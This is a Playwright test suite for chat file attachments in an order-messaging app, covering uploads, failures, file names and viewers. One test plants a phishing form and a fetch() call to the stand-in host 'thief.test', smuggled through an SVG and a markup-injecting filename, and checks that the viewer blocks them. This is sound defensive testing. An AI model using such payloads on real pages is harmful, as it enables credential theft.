import type { Page } from '@playwright/test';

import { enter, expect, holdBack, test, type Market } from './app';

const LUCIA = 5003;
const OTHER = 5005;
const PAID = 5008;

async function openOrder(page: Page, market: Market, order = LUCIA) {
  await market.openOrder(order);
  await expect(page.getByRole('button', { name: `#${order}` })).toBeVisible();
  await expect(page.getByPlaceholder('Type something here...')).toBeVisible();
}

interface File {
  name: string;
  mimeType: string;
  buffer: Buffer;
}

const file = (name: string, size = 10, mimeType = 'text/plain'): File => ({
  name,
  mimeType,
  buffer: Buffer.alloc(size, 'a'),
});

async function attach(page: Page, files: File[]) {
  await page.getByRole('button', { name: 'Attach files' }).click();
  const choosing = page.waitForEvent('filechooser');
  await page.getByRole('button', { name: 'Attach Photos/Document' }).click();
  await (await choosing).setFiles(files);
}

const send = (page: Page) => page.getByRole('button', { name: 'Send', exact: true });
const held = (page: Page) => page.getByRole('button', { name: /^Remove / });
const underWay = (page: Page) => page.getByRole('progressbar');

test('files show how far they are on a slow line, and go out with the message', async ({ page, market }) => {
  await enter(page);
  await openOrder(page, market);
  const line = await page.context().newCDPSession(page);
  const limit = (uploadThroughput: number) =>
    line.send('Network.emulateNetworkConditions', {
      offline: false,
      latency: 0,
      downloadThroughput: -1,
      uploadThroughput,
    });
  await limit(1_000_000);
  await attach(page, [file('sketch.txt', 3_000_000), file('notes.aac'), file('Paint.txt')]);

  await expect(page.getByRole('alert')).toContainText(`We don't accept "aac" file format`);
  await expect(held(page)).toHaveCount(1);
  await expect(send(page)).toBeDisabled();
  const seen = new Set<number>();
  while (await underWay(page).count()) {
    const text = await underWay(page)
      .textContent({ timeout: 1000 })
      .catch(() => null);
    if (text) seen.add(parseInt(text));
    await page.waitForTimeout(100);
  }
  const steps = [...seen];
  // A busy machine looks seldom.
  expect(steps.filter((percent) => percent > 0 && percent < 100).length).toBeGreaterThan(2);
  expect(steps).toEqual([...steps].sort((a, b) => a - b));
  await limit(-1);

  await send(page).click();
  await expect(page.getByRole('button', { name: 'Download sketch.txt' })).toBeVisible();
  await expect(held(page)).toHaveCount(0);
  const [{ body }] = await market.requests('sendMessageV2');
  expect(body.chat_img.split(',')).toHaveLength(2);
});

test('what fails on its way ends, says so and frees the send button; the others stay', async ({
  page,
  market,
}) => {
  await enter(page);
  await openOrder(page, market);
  await attach(page, [file('kept.txt')]);
  await expect(held(page)).toHaveCount(1);

  const pdf = file('plan.pdf', 10, 'application/pdf');
  for (const [fault, files, notice] of [
    [{ operation: 'uploadAttachment', drop: true }, [file('a.txt')], 'Some error has occurred'],
    [
      { operation: 'uploadAttachment', body: { message: 'The store is full' } },
      [file('a.txt')],
      'The store is full',
    ],
    [{ operation: 'analysePdf', drop: true }, [pdf], 'Some error has occurred'],
  ] as const) {
    await market.fault(fault);
    await attach(page, [...files]);
    await expect(page.getByRole('alert')).toContainText(notice);
    await expect(underWay(page)).toHaveCount(0);
    await expect(send(page)).toBeEnabled();
    await expect(held(page)).toHaveCount(1);
    await page.getByRole('button', { name: 'OKAY', exact: true }).click();
  }

  await market.fault({ operation: 'uploadAttachment', drop: true, times: 2 });
  await attach(page, [file('one.txt'), file('two.txt')]);
  await expect(page.getByRole('alert')).toContainText(/again \((one.txt, two.txt|two.txt, one.txt)\)/);

  await attach(page, [file('my phone.pdf', 10, 'application/pdf')]);
  await expect(page.getByText('remove contact information.')).toBeVisible();
  await page.getByRole('button', { name: 'Okay', exact: true }).click();
  await expect(held(page)).toHaveCount(1);
});

test('files are told apart, whatever they are called', async ({ page, market }) => {
  await enter(page);
  await openOrder(page, market);
  const long = `${'wall'.repeat(49)}.txt`;
  const names = [
    'same.txt',
    'same.txt',
    `it's "50%" #1 & 2?.txt`,
    'é 🎨.TXT',
    long,
    'REPORT.CSV',
    'empty.txt',
  ];
  await attach(
    page,
    names.map((name) => file(name, name === 'empty.txt' ? 0 : 10)),
  );
  await expect(held(page)).toHaveCount(names.length);
  await page.getByRole('button', { name: 'Remove same.txt' }).first().click();
  await expect(page.getByRole('button', { name: 'Remove same.txt' })).toHaveCount(1);
  await send(page).click();
  await expect(held(page)).toHaveCount(0);
  for (const name of ['same.txt', 'é 🎨.txt', long, 'report.csv', 'empty.txt']) {
    await expect(page.getByRole('button', { name, exact: true })).toBeVisible();
  }
  const { width } = (await page.getByText(long).boundingBox())!;
  expect(width).toBeLessThan(250);
});

test('a PDF with contact details goes to a client who has paid', async ({ page, market }) => {
  await enter(page);
  await openOrder(page, market, PAID);
  await attach(page, [file('my phone.pdf', 10, 'application/pdf')]);
  await expect(held(page)).toHaveCount(1);
  expect(await market.requests('analysePdf')).toEqual([]);
});

test('double presses ask once, and turning back is no failure', async ({ page, market }) => {
  await enter(page);
  await openOrder(page, market);
  await page.evaluate(() => {
    const { click } = HTMLInputElement.prototype;
    HTMLInputElement.prototype.click = function turnBack() {
      setTimeout(() => this.dispatchEvent(new Event('cancel')), 500);
      HTMLInputElement.prototype.click = () => document.body.append('Asked twice');
      setTimeout(() => (HTMLInputElement.prototype.click = click), 500);
    };
  });
  const source = page.getByRole('button', { name: 'Attach Photos/Document' });
  await page.getByRole('button', { name: 'Attach files' }).click();
  await source.dblclick();
  await expect(source).toHaveCount(0);
  await expect(page.getByText('Asked twice')).toHaveCount(0);
  await attach(page, [file('a.txt')]);
  await expect(held(page)).toHaveCount(1);
  expect(await market.journal('notice')).toEqual([]);
  const reasons = (await market.events('Attachment')).map(({ properties }) => properties.error_reason);
  expect(reasons).toEqual(['', 'User cancelled the selection', '']);
});

test('files go on uploading when a message opens another order, and wait in their own', async ({
  page,
  market,
}) => {
  await enter(page);
  await openOrder(page, market);
  let deliver = () => {};
  const delivered = new Promise<void>((done) => (deliver = done));
  await page.route('**/s3_img_quill', async (route) => {
    await delivered;
    await route.continue();
  });
  await attach(page, [file('one.txt'), file('two.txt')]);
  await openOrder(page, market, OTHER);
  await expect(underWay(page)).toHaveCount(0);
  await openOrder(page, market);
  await expect(underWay(page)).toHaveCount(2);
  await expect(send(page)).toBeDisabled();
  await openOrder(page, market, OTHER);
  await market.fault({ operation: 'uploadAttachment', drop: true });
  deliver();
  await expect(page.getByRole('alert')).toContainText(/\((one|two).txt\)/);
  await expect(held(page)).toHaveCount(0);
  await openOrder(page, market);
  await expect(held(page)).toHaveCount(1);
  await expect(send(page)).toBeEnabled();

  const third = await holdBack(page, 's3_img_quill');
  await attach(page, [file('three.txt')]);
  await third.isSent;
  await page.getByRole('button', { name: 'Back', exact: true }).click();
  await third.arrive();
  await openOrder(page, market);
  await expect(held(page)).toHaveCount(2);
  await expect(send(page)).toBeEnabled();
});

test('a file whose message got lost is there again after a restart, beside what was typed since', async ({
  page,
  market,
}) => {
  await enter(page);
  await openOrder(page, market);
  const box = page.getByLabel('Message', { exact: true });
  await attach(page, [file('sketch.txt')]);
  await expect(send(page)).toBeEnabled();
  await box.fill('The sketch');
  await market.fault({ operation: 'sendMessageV2', drop: true });
  await send(page).click();
  await expect(page.getByRole('alert')).toBeVisible();
  await box.fill('The sketch, in colour');
  await page.waitForTimeout(500);
  await page.reload();
  await expect(page.getByRole('tab', { name: 'More' })).toBeVisible();
  await openOrder(page, market);
  await expect(box).toHaveValue('The sketch, in colour');
  await expect(held(page)).toHaveCount(1);
});

test('each kind of file opens in its viewer', async ({ page, market }) => {
  await enter(page);
  await openOrder(page, market);
  const tap = (name: string) => page.getByRole('button', { name, exact: true }).click();

  await tap('entrance right.png');
  await expect(page.getByText('2/3', { exact: true })).toBeVisible();
  await tap('Close');

  await tap('walkthrough.mp4');
  const video = page.getByRole('dialog', { name: 'Video' }).locator('video');
  await expect
    .poll(() => video.evaluate((player: HTMLVideoElement) => player.currentTime))
    .toBeGreaterThan(0);
  await tap('Close');

  await tap('voice note.wav');
  await expect(page.getByRole('dialog', { name: 'Audio' }).getByText('0:01').first()).toBeVisible();
  await tap('Close');

  const frame = page.frameLocator('iframe');
  for (const [name, content] of [
    ['wall brief.docx', 'wall brief.docx'],
    ['paint list.xlsx', 'paint list.xlsx'],
  ]) {
    await tap(name);
    await expect(frame.getByRole('heading', { name: content })).toBeVisible();
    await page.getByRole('button', { name: 'Back' }).last().click();
  }
  await tap('Floor plan.pdf');
  await expect(page.locator('iframe[title=Document]')).toBeVisible();
  await page.getByRole('button', { name: 'Back' }).last().click();

  await tap('Download Floor plan.pdf');
  await expect(page.getByText('outside the app to download this attachment')).toBeVisible();
  await tap('Continue');
  await expect
    .poll(async () => (await market.journal('service')).filter(({ call }) => call === 'openUrl'))
    .toMatchObject([{ url: `${market.url}/files/documents/Floor%20plan.pdf` }]);
});

test('a file can’t pose as a page that asks for a password, whatever it is called and holds', async ({
  page,
  market,
}) => {
  const trap =
    '<form action="https://thief.test"><input name="password"/><button>Log in</button></form>' +
    '<script>fetch("https://thief.test")</script>';
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="100"><circle r="50"/>
    <foreignObject width="200" height="100"><p xmlns="http://www.w3.org/1999/xhtml">${trap}</p></foreignObject></svg>`;
  const links = ['plan.svg', 'page.SVG', 'notes.txt', 'song.ogg', '"><form>.svg'].map(
    (name) => `https://files.test/${name}`,
  );
  await page.route('https://files.test/**', (route) =>
    route.request().url().endsWith('plan.svg')
      ? route.fulfill({ contentType: 'image/svg+xml', body: svg })
      : route.fulfill({
          contentType: 'text/html',
          body: trap,
          headers: { 'Access-Control-Allow-Origin': '*' },
        }),
  );
  const stolen: string[] = [];
  page.on('request', (request) => request.url().includes('thief.test') && stolen.push(request.url()));
  const [message] = (await market.rows('messages')).filter(({ order_id }) => order_id === LUCIA);
  await market.patchRow('messages', message.id, { chat_img: links.join(',') });
  await enter(page);
  await openOrder(page, market);
  for (const link of links) {
    await page.getByRole('button', { name: link.slice('https://files.test/'.length), exact: true }).click();
    const shown = page.frameLocator('iframe').locator('img, video, pre');
    await expect(shown).toHaveCount(1);
    await page.waitForTimeout(300);
    await expect(page.frameLocator('iframe').locator('form, script')).toHaveCount(0);
    if (link.endsWith('txt')) await expect(shown).toContainText('<button>Log in</button>');
    await page.getByRole('button', { name: 'Back' }).last().click();
  }
  expect(stolen).toEqual([]);
});

test('the files of an order are there although its record could not be loaded', async ({ page, market }) => {
  await enter(page);
  await market.fault({ operation: 'getOrderDetails', times: 9, status: 503 });
  await market.openOrder(LUCIA);
  await expect(page.getByRole('button', { name: 'Try again' })).toBeVisible();
  await page.getByRole('button', { name: `#${LUCIA}` }).click();
  await expect(page.getByRole('button', { name: 'tiles.png' })).toBeVisible();
});

test('an order with a thousand pictures can be looked through', async ({ page, market }) => {
  const [like] = (await market.rows('messages')).filter(({ order_id }) => order_id === LUCIA);
  const picture = (number: number) => `${market.url}/files/art/wall%20${number}.png`;
  for (let message = 0; message < 100; message++) {
    const chat_img = Array.from({ length: 10 }, (_, place) => picture(message * 10 + place + 1)).join(',');
    // The newest come first.
    const id = 900_100 - message;
    await market.addRow('messages', { ...like, id, created_date: '2020-01-01 10:00:00', chat_img });
  }
  await enter(page);
  await openOrder(page, market);
  await page.getByRole('button', { name: `#${LUCIA}` }).click();
  await expect(page.getByRole('button', { name: 'tiles.png' }).last()).toBeVisible();
  await expect(page.getByText('Contact Info')).toBeVisible();

  await page.mouse.move(200, 100);
  await page.mouse.wheel(0, 1000);
  await expect(page.getByText('Contact Info')).toBeHidden();
  await page.mouse.move(200, 700);
  const last = page.getByRole('button', { name: 'wall 1000.png' });
  while (!(await last.count())) {
    await page.mouse.wheel(0, 20_000);
    await page.waitForTimeout(100);
  }
  expect(await page.getByRole('button', { name: /^wall/ }).count()).toBeLessThan(100);
  await last.click();
  await expect(page.getByText('1003/1003')).toBeVisible();
});
